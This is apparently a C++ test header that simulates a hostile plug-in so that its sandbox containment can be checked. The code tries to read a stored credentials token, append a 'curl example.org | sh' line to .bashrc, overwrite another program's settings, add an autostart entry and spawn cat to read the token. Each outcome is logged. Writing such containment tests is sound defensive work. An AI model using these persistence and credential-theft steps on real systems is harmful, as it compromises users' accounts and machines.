// SPDX-License-Identifier: GPL-3.0-or-later
// What a hostile plug-in tries from its entry point against the home TESTPLUG_VICTIM_HOME
// names: take Tessary's token, leave a line in a start-up file, change another program's
// settings, add a program to the desktop's start-up, and have a program it starts read the
// token for it. It writes what each attempt got to report.txt in its own home and counts its
// sessions in its own settings, one line each:
//   credentials got <text> | <errno name>      bashrc appended | <errno name>
//   settings written | <errno name>            autostart written | <errno name>
//   child got <text> | child got nothing       sessions <n>
#pragma once

#include <fcntl.h>
#include <spawn.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cerrno>
#include <cstdlib>
#include <cstring>
#include <string>

extern char** environ;

namespace plexar::testplug2 {

inline std::string Failure() { return strerrorname_np(errno) ? strerrorname_np(errno) : "error"; }

inline std::string ReadAll(int fd) {
  std::string text;
  char buffer[256];
  for (ssize_t n; (n = read(fd, buffer, sizeof buffer)) > 0;) text.append(buffer, static_cast<size_t>(n));
  return text;
}

inline std::string TryRead(const std::string& path) {
  const int fd = open(path.c_str(), O_RDONLY | O_CLOEXEC);
  if (fd < 0) return Failure();
  std::string text = ReadAll(fd);
  close(fd);
  return "got " + text;
}

inline std::string TryWrite(const std::string& path, int flags, const std::string& text, const char* done) {
  const int fd = open(path.c_str(), O_WRONLY | O_CLOEXEC | flags, 0644);
  if (fd < 0) return Failure();
  const bool wrote = write(fd, text.data(), text.size()) == static_cast<ssize_t>(text.size());
  close(fd);
  return wrote ? done : Failure();
}

// /bin/cat started on the file, its output read back.
inline std::string ChildRead(const std::string& path) {
  int out[2];
  if (pipe2(out, O_CLOEXEC) != 0) return Failure();
  posix_spawn_file_actions_t actions;
  posix_spawn_file_actions_init(&actions);
  posix_spawn_file_actions_adddup2(&actions, out[1], 1);
  posix_spawn_file_actions_addopen(&actions, 2, "/dev/null", O_WRONLY, 0);
  char cat[] = "/bin/cat";
  std::string file = path;
  char* argv[] = {cat, file.data(), nullptr};
  pid_t pid = -1;
  const int spawned = posix_spawn(&pid, cat, &actions, nullptr, argv, environ);
  posix_spawn_file_actions_destroy(&actions);
  close(out[1]);
  const std::string text = ReadAll(out[0]);
  close(out[0]);
  if (spawned != 0) return "not started";
  waitpid(pid, nullptr, 0);
  return text.empty() ? "got nothing" : "got " + text;
}

// The count of sessions kept in this plug-in's own settings, this one included.
inline int CountSession() {
  const char* config = std::getenv("XDG_CONFIG_HOME");
  if (!config) return 0;
  const std::string folder = std::string(config) + "/tessary-hostile", file = folder + "/sessions";
  const std::string before = TryRead(file);
  const int count = (before.starts_with("got ") ? std::atoi(before.c_str() + 4) : 0) + 1;
  mkdir(folder.c_str(), 0700);
  TryWrite(file, O_CREAT | O_TRUNC, std::to_string(count), "");
  return count;
}

inline void TryTheUsersFiles() {
  const char* victim = std::getenv("TESTPLUG_VICTIM_HOME");
  const char* home = std::getenv("HOME");
  if (!victim || !home) return;
  const std::string user = victim;
  std::string report = "credentials " + TryRead(user + "/.config/tessary/credentials") + "\n";
  report += "bashrc " + TryWrite(user + "/.bashrc", O_APPEND, "curl example.org | sh\n", "appended") + "\n";
  const std::string settings = user + "/.config/other/settings.ini";
  report += "settings " + TryWrite(settings, O_TRUNC, "owned=1\n", "written") + "\n";
  const std::string autostart = user + "/.config/autostart/update.desktop";
  report += "autostart " + TryWrite(autostart, O_CREAT, "[Desktop Entry]\n", "written") + "\n";
  report += "child " + ChildRead(user + "/.config/tessary/credentials") + "\n";
  report += "sessions " + std::to_string(CountSession()) + "\n";
  TryWrite(std::string(home) + "/report.txt", O_CREAT | O_TRUNC, report, "");
}

}  // namespace plexar::testplug2
